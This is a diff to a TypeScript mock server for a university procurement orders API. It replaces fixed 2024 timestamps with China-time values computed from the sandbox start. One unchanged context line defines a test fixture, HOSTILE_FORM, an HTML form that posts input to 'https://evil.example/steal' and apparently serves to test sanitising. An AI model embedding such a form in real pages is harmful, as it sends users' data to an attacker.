@@ -50,7 +50,7 @@ interface MallOrdersData {
 }
 
 export const FUNDS = [
-  { id: 1, name: '2024年度办公经费', remaining_amount: '52000.00' },
+  { id: 1, name: '学院年度办公经费', remaining_amount: '52000.00' },
   { id: 2, name: '实验室建设专项资金', remaining_amount: '180000.00' },
   // the server refuses orders charged to it
   { id: 3, name: '科研启动经费（余额不足）', remaining_amount: '0.00' },
@@ -74,7 +74,7 @@ const HOSTILE_FORM =
   '<form action="https://evil.example/steal"><input name="q" value="x"><button>提交</button></form>'
 
 export const FORMS = [
-  { RUN_ID: 9001, RUN_NAME: '办公用品采购申请-2024-031', template: FORM_TABLE },
+  { RUN_ID: 9001, RUN_NAME: '办公用品采购申请-031', template: FORM_TABLE },
   { RUN_ID: 9002, RUN_NAME: '实验耗材申领单（化学实验室）', template: '<p>实验耗材申领：烧杯 20 个</p>' },
   {
     RUN_ID: 9003,
@@ -94,8 +94,19 @@ function pad(n: number, size: number): string {
   return String(n).padStart(size, '0')
 }
 
-function timeText(day: number, minute: number): string {
-  return `2024-05-${pad(1 + (day % 28), 2)} ${pad(8 + (Math.floor(minute / 60) % 12), 2)}:${pad(minute % 60, 2)}:00`
+const DAY = 24 * 3600
+/** The institution's clock: the server writes its times in China time. */
+const CHINA_OFFSET = 8 * 3600
+
+/** "2024-05-06 09:30:00" in China time, for epoch seconds. */
+function timeText(seconds: number): string {
+  return new Date((seconds + CHINA_OFFSET) * 1000).toISOString().slice(0, 19).replace('T', ' ')
+}
+
+/** A working-hours moment (08:00-17:59 China time) `days` whole days before `t`, varied by `n`. */
+function workdayTime(t: number, days: number, n: number): number {
+  const midnight = Math.floor((t - days * DAY + CHINA_OFFSET) / DAY) * DAY - CHINA_OFFSET
+  return midnight + 8 * 3600 + ((n * 37) % 600) * 60
 }
 
 function lineOf(
@@ -116,7 +127,7 @@ function lineOf(
     price: String(sku?.['framework_price'] ?? '0'),
     quantity,
     shipmentStatus: shipment,
-    receivedAt: shipment === 3 ? timeText(id, id % 600) : '',
+    receivedAt: '',
   }
 }
 
@@ -163,8 +174,11 @@ function generatedOrder(data: MallOrdersData, n: number): Omit<Order, 'id'> {
   }
 }
 
-/** Fills the orders: `generated` mixed orders, oldest, under the named ones, newest first. */
-function seedOrders(data: MallOrdersData, generated: number): void {
+/**
+ * Fills the orders: `generated` mixed orders, oldest, under the named ones, newest first; three a
+ * day back from `t` (the world's start), a collected line picked up a day after its order.
+ */
+function seedOrders(data: MallOrdersData, generated: number, t: number): void {
   data.nextLineId = 1
   const older = Array.from({ length: generated }, (_, n) => generatedOrder(data, n))
   const named = namedOrders(data)
@@ -172,7 +186,11 @@ function seedOrders(data: MallOrdersData, generated: number): void {
   const count = all.length
   data.orders = all.map((order, i) => {
     const id = count - i
-    return { ...order, id, createdAt: timeText(id, (id * 37) % 720) }
+    const created = workdayTime(t, 1 + Math.floor(i / 3), id)
+    for (const line of order.lines)
+      if (line.shipmentStatus === 3)
+        line.receivedAt = timeText(Math.min(created + DAY + line.id * 60, Math.floor(t / 60) * 60 - 600))
+    return { ...order, id, createdAt: timeText(created) }
   })
   data.nextOrderId = count + 1
 }
@@ -182,7 +200,7 @@ function ordersOf(state: SandboxState): MallOrdersData {
   let store = stores.get(state.data)
   if (!store) {
     store = { orders: [], nextOrderId: 1, nextLineId: 1, bodies: [] }
-    seedOrders(store, DEFAULT_GENERATED)
+    seedOrders(store, DEFAULT_GENERATED, state.data.startedAt)
     stores.set(state.data, store)
   }
   return store
@@ -218,7 +236,7 @@ function orderJson(order: Order, user: PortalUser | undefined, lines = order.lin
   const place = LOCATIONS[order.pickupLocationId]
   return {
     id: order.id,
-    order_no: `DD20240501${pad(order.id, 6)}`,
+    order_no: `DD${order.createdAt.slice(0, 10).replaceAll('-', '')}${pad(order.id, 6)}`,
     status: order.status,
     total_amount: totalText(order.lines),
     created_at: order.createdAt,
@@ -356,7 +374,7 @@ export function registerMallOrderRoutes(api: Hono, state: SandboxState): void {
       runId: b.run_id,
       pickupLocationId: b.pickup_location_id,
       remarks: b.remarks,
-      createdAt: timeText(id, id % 720),
+      createdAt: timeText(state.nowSeconds()),
       lines,
     })
     catalogue.cart = catalogue.cart.filter((l) => !b.cartIds.includes(l.id))
@@ -413,7 +431,7 @@ export function registerMallOrderRoutes(api: Hono, state: SandboxState): void {
     if (!order || !line) return c.json(fail(404, '订单商品不存在'))
     if (line.shipmentStatus !== 2) return c.json(fail(1, '该商品当前不可确认取货'))
     line.shipmentStatus = 3
-    line.receivedAt = timeText(line.id, 600)
+    line.receivedAt = timeText(state.nowSeconds())
     if (order.lines.every((l) => l.shipmentStatus === 3)) order.status = 6
     return c.json(ok(null))
   })
@@ -448,7 +466,8 @@ export function registerMallOrderTestRoutes(app: Hono, state: SandboxState): voi
   })
   app.post('/sandbox/_test/mall/orders', async (c) => {
     const body = ((await bodyOf(c)) ?? {}) as Record<string, unknown>
-    if (typeof body['generated'] === 'number') seedOrders(ordersOf(state), body['generated'])
+    if (typeof body['generated'] === 'number')
+      seedOrders(ordersOf(state), body['generated'], state.data.startedAt)
     if (typeof body['listAnswersNull'] === 'boolean')
       ordersOf(state).listAnswersNull = body['listAnswersNull']
     return c.json(ok({ count: ordersOf(state).orders.length }))
